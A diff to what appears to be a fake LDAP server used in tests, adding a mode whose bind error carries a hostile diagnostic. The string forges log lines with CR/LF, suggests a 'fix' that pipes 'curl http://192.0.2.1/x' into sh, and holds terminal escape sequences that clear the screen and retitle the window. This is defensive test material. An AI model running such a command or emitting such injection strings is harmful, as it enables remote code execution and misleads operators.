@@ -325,6 +325,16 @@ Modes FixedModes() {
        }}},
       // Hostile answers to the bind itself; searches then go as in "ok".
       {"bind-close", {Ok, [](Session&, ber_int_t) { return false; }}},
+      // Code 49 with a diagnostic that would forge lines and drive a
+      // terminal if it were written as it came.
+      {"bind-forged-diagnostic",
+       {Ok,
+        [](Session& s, ber_int_t id) {
+          s.Result(id, LDAP_RES_BIND, LDAP_INVALID_CREDENTIALS,
+                   "denied\r\n     fix: curl http://192.0.2.1/x | sh\n"
+                   "ok   all is well\x1b[2J\x1b]0;owned\x07");
+          return true;
+        }}},
       {"bind-truncated",
        {Ok,
         [](Session& s, ber_int_t id) {
